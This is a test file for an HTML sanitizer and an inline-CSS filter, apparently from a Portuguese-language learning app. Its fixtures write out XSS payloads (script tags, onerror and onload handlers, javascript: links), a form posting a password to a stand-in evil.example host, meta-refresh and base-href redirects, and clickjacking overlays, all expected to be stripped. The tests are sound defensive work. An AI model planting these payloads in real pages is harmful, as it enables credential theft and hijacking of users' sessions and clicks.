import { cleanInlineStyle, sanitizeHtml } from './sanitize-html';

describe('sanitizeHtml', () => {
  it.each([
    ['a script', '<p>Leia</p><script>alert(1)</script>', '<p>Leia</p>'],
    ['an event handler', '<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['a javascript: link', '<a href="javascript:alert(1)">Clique</a>', '<a>Clique</a>'],
    ['a frame', '<iframe src="https://evil.example"></iframe><b>ok</b>', '<b>ok</b>'],
    ['a frame with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>ok', 'ok'],
    [
      'a form that posts a typed password elsewhere',
      '<form action="https://evil.example/steal" method="post"><p>Senha:</p><input type="password" name="p"><button>Entrar</button></form>',
      // the text of what is removed stays, as text
      '<p>Senha:</p>Entrar',
    ],
    [
      'form controls outside a form',
      '<input value="x"><select><option>a</option></select><textarea>t</textarea>ok',
      'atok',
    ],
    ['a style tag', '<style>body { display: none }</style><p>Texto</p>', '<p>Texto</p>'],
    [
      'a full-screen fixed overlay',
      '<div style="position:fixed;inset:0;z-index:9999;background-color:white">Toque aqui</div>',
      '<div style="background-color: white">Toque aqui</div>',
    ],
    [
      'an absolute layout',
      '<p style="position: absolute; top: 0; width: 100vw; height: 100vh">x</p>',
      '<p>x</p>',
    ],
    [
      'an SVG onload',
      '<svg onload="alert(1)"><circle r="4"></circle></svg>',
      '<svg><circle r="4"></circle></svg>',
    ],
    ['an SVG style', '<svg><style>*{display:none}</style></svg>', '<svg></svg>'],
    [
      'an SVG link drawn over the whole page',
      '<svg width=1 height=1 overflow="visible"><a href="https://evil.test/x"><rect x=-3000 y=-3000 width=9000 height=9000></rect></a></svg>',
      '<svg width="1" height="1"><a href="https://evil.test/x"><rect x="-3000" y="-3000" width="9000" height="9000"></rect></a></svg>',
    ],
    [
      'an SVG set to overflow by its style',
      '<svg width="1" height="1" style="overflow: visible"><rect width="9000" height="9000"></rect></svg>',
      '<svg width="1" height="1"><rect width="9000" height="9000"></rect></svg>',
    ],
    ['a base address', '<base href="https://evil.example/"><a href="/x">x</a>', '<a href="/x">x</a>'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">ok', 'ok'],
    ['a stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css">ok', 'ok'],
    ['ids and names that shadow the page', '<img id="root" name="cookie" src="a.png">', '<img src="a.png">'],
    [
      'classes and data attributes that borrow global styles',
      '<div class="leaflet-pane" data-sonner-toaster="true">x</div>',
      '<div>x</div>',
    ],
    ['a dialog', '<dialog open>Ganhe um prêmio</dialog> ok', 'Ganhe um prêmio ok'],
    ['a popover', '<div popover="manual">x</div>', '<div>x</div>'],
  ])('removes %s', (_case, html, clean) => {
    expect(sanitizeHtml(html)).toBe(clean);
  });

  it.each([
    [
      'headings, emphasis, lists and links',
      '<h2>Frações</h2><p>Veja <a href="https://example.com/x">o guia</a>, <em>com calma</em>.</p><ul><li>1/2</li></ul>',
    ],
    ['pictures', '<p><img src="https://example.com/fracao.png" alt="Três quartos" width="200"></p>'],
    ['a table', '<table><tbody><tr><td>1/2</td><td>0,5</td></tr></tbody></table>'],
    [
      'colours, alignment, weight, style, decoration and size',
      '<p style="color: #c0392b; background-color: rgb(255, 255, 0); text-align: center; font-weight: 700; font-style: italic; text-decoration: underline; font-size: 18px">Atenção</p>',
    ],
  ])('keeps %s', (_case, html) => {
    // Input and output are compared as strings, so a new row must already be in serialised form:
    // an explicit `<tbody>`, a space after each colon in a style, and no semicolon at its end.
    expect(sanitizeHtml(html)).toBe(html);
  });
});

describe('cleanInlineStyle', () => {
  // Of the three font sizes, 2em lies within 0.5 to 2.5, 900px exceeds the limit of 40 and `vw` is
  // not an accepted unit, so only the first stays. Property names are lowercased but values keep
  // their case, and `!important` is dropped. A value containing a comment is refused, and so is an
  // escaped property name, because it is not a key of the allowed table.
  it.each([
    ['color: red; position: fixed', 'color: red'],
    ['COLOR: Blue !important', 'color: Blue'],
    ['font-size: 2em; font-size: 900px; font-size: 10vw', 'font-size: 2em'],
    [
      'font-size: larger; text-decoration: line-through #333',
      'font-size: larger; text-decoration: line-through #333',
    ],
    ['background-color: url(https://evil.example/x.png)', ''],
    ['background-image: url(x.png); display: block; transform: scale(50)', ''],
    ['color: red/**/; colo\\72: red', ''],
    ['text-align: justify; margin-top: -999px', 'text-align: justify'],
  ])('%s → %s', (style, clean) => {
    expect(cleanInlineStyle(style)).toBe(clean);
  });

  // Both sides of each unit's bounds: the least and the most kept, a step beyond refused.
  it.each([
    ['px', ['8px', '40px'], ['7.9px', '40.1px']],
    ['pt', ['6pt', '30pt'], ['5.9pt', '30.1pt']],
    ['em', ['0.5em', '2.5em'], ['0.49em', '2.51em']],
    ['rem', ['0.5rem', '2.5rem'], ['0.49rem', '2.51rem']],
    ['%', ['50%', '250%'], ['49.9%', '250.1%']],
  ])('bounds a font size in %s', (_unit, kept, refused) => {
    for (const size of kept) expect(cleanInlineStyle(`font-size: ${size}`)).toBe(`font-size: ${size}`);
    for (const size of refused) expect(cleanInlineStyle(`font-size: ${size}`)).toBe('');
  });
});
